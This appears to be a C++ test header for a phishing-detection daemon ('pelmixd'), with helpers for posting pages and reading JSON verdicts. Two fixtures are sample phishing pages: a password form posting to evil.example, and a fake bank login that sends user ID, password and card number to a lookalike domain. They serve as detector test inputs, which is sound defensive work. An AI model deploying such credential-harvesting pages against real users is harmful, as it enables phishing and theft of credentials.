// What the pelmixd tests share: pages, the daemon on a copy of the knowledge base, posting a
// page and reading its JSON answer.
#pragma once

#include <gtest/gtest.h>

#include <cctype>
#include <chrono>
#include <cstdio>
#include <nlohmann/json.hpp>
#include <string>
#include <thread>
#include <vector>

#include "tests/support/example_kb.h"
#include "tests/tools/pelmix/cli_runner.h"
#include "tests/tools/pelmixd/daemon_runner.h"

namespace pelmix::testing::pelmixd {

using nlohmann::json;

// A password form whose action posts to another host, beside a link to a whitelisted site; the
// tests expect a phishing verdict when it is posted under an unrelated URL, and a clean one when
// it is posted under that site's own address.
inline constexpr char kLoginPage[] =
    "<html><head><title>Sign in</title></head><body><form action=\"http://evil.example/p\">"
    "<input type=password name=pw></form><a href=\"https://www.paypal.com/\">PayPal</a>"
    "</body></html>";

// The lambda that initializes the function-local static builds the page on the first call. C++
// makes that initialization thread-safe, so the load test's client threads may call this at once,
// and each call returns the same string.
inline const std::string& BankPage() {
  static const std::string page = [] {
    std::string text =
        "<!DOCTYPE html><html lang=en><head><meta charset=utf-8>"
        "<title>Example Bank - Online Banking Login</title>"
        "<link rel=icon href=\"https://www.examplebank.com/favicon.ico\">"
        "<script>var t = '<div>' + \"</scr\" + \"ipt>\"; document.title = t;</script>"
        "<style>body{font:12px Arial}</style></head><body>"
        "<div id=header><img src=\"https://www.examplebank.com/logo.png\" alt=\"Example Bank\">"
        "</div><h1>Verify your account</h1><p>Dear customer, your account has been suspended."
        " Please confirm your identity within 24 hours.</p>"
        "<form method=post action=\"https://login-examplebank.example.net/verify.php\">"
        "<label>User ID <input name=user></label><label>Password <input type=password "
        "name=pass></label><label>Card number <input name=card></label>"
        "<input type=submit value=\"Sign in\"></form><ul>";
    // The 200 list items are each at least 81 bytes and add over 16,000 bytes, so the chunked test
    // splits the page into many pieces; each item also carries an &amp; entity.
    for (int i = 0; i < 200; ++i) {
      text += "<li><a href=\"https://www.examplebank.com/help/" + std::to_string(i) +
              "\">Help topic " + std::to_string(i) + " &amp; more</a></li>";
    }
    text += "</ul><!-- footer --><p>&copy; Example Bank</p></body></html>";
    return text;
  }();
  return page;
}

inline constexpr char kCleanPage[] =
    "<html><head><title>Recipes</title></head><body><h1>Bread</h1><p>Flour, water, salt."
    "</p><a href=\"/more\">more</a></body></html>";

inline std::string Kb() { return PELMIX_EXAMPLE_KB; }

// Percent-encodes everything but unreserved characters, for a URL inside a query.
inline std::string Escape(const std::string& text) {
  std::string out;
  for (const unsigned char c : text) {
    if (std::isalnum(c) || c == '-' || c == '.' || c == '_' || c == '~') {
      out += static_cast<char>(c);
    } else {
      char hex[4];
      std::snprintf(hex, sizeof hex, "%%%02X", c);
      out += hex;
    }
  }
  return out;
}

inline std::string Stamped(std::int64_t stamp) {
  service_test::Entries entries = service_test::ExampleEntries();
  std::string& config = entries.at("v3.cfg");
  // Replaces the text from "dbstamp=" up to the next ';' in v3.cfg, so Stamped(20251231) turns
  // "dbstamp=1;" into "dbstamp=20251231;". entries.at throws std::out_of_range when v3.cfg is
  // absent, and replace throws when "dbstamp=" is missing, since find then gives npos.
  const std::size_t at = config.find("dbstamp=");
  const std::size_t end = config.find(';', at);
  config.replace(at, end - at, "dbstamp=" + std::to_string(stamp));
  return service_test::Pack(entries);
}

// Waits until `done` holds; false when it does not within the minute.
template <class Condition>
bool WaitUntil(Condition done) {
  // A steady clock keeps changes to the wall clock from shortening or stretching the minute. The
  // condition is checked before the deadline, so one that is already true returns at once;
  // otherwise it is polled every 5 ms.
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(60);
  while (!done()) {
    if (std::chrono::steady_clock::now() > deadline) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  }
  return true;
}

class Pelmixd : public CliTest {
 protected:
  // Starts a daemon on a copy of the knowledge base, so that tests may replace the file.
  void Start(std::vector<std::string> args = {}) {
    kb_ = Write("served.kb", service_test::ReadFileBytes(Kb()));
    args.insert(args.begin(), {"--kb", kb_});
    ASSERT_TRUE(daemon_.Start(args)) << daemon_.Log();
  }

  json Post(httplib::Client& client, const std::string& url, const std::string& body,
            int expect = 200, const std::string& extra = "") {
    // The extra text is appended as it stands after the escaped URL, so it must begin with '&', as
    // in "&level=2". The status and Content-Type checks are non-fatal and parsing does not throw,
    // so a body that is not JSON comes back as a discarded value.
    auto answer = client.Post(("/v1/web?url=" + Escape(url) + extra).c_str(), body, "text/html");
    if (!answer) {
      ADD_FAILURE() << "no answer: " << httplib::to_string(answer.error());
      return json();
    }
    EXPECT_EQ(answer->status, expect) << answer->body;
    EXPECT_EQ(answer->get_header_value("Content-Type"), "application/json");
    return json::parse(answer->body, nullptr, false);
  }

  Daemon daemon_;
  std::string kb_;
};

}  // namespace pelmix::testing::pelmixd
